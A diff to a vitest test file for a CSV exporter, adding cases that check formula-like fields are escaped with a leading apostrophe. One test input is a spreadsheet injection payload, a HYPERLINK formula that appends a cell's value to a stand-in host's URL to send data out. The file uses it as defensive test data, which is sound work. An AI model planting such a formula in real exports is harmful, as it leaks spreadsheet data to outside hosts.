@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { csvFileName, toCsv } from './csv';
+import { csvField, csvFileName, toCsv } from './csv';
 
 describe('CSV', () => {
   it('writes a small fixture byte for byte', () => {
@@ -17,6 +17,20 @@ describe('CSV', () => {
     );
     // "ñ" is two bytes, "ó" two: the text is UTF-8, not Latin-1.
     expect(bytes.includes(Buffer.from([0xc3, 0xb1]))).toBe(true);
+  });
+
+  it.each([
+    ['a link formula', '=HYPERLINK("http://x.example/?"&A1,"Ver")', `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`],
+    ['a plus', '+52 55', "'+52 55"],
+    ['a minus that is no number', '-1+1', "'-1+1"],
+    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
+    ['a tab', '\tpdv', "'\tpdv"],
+    ['a carriage return', '\r=1', `"'\r=1"`],
+    ['a negative amount', '-12.50', '-12.50'],
+    ['a number', 15, '15'],
+    ['an equals sign inside', 'a=b', 'a=b'],
+  ])('keeps %s from running as a formula', (_name, value, field) => {
+    expect(csvField(value)).toBe(field);
   });
 
   it.each([
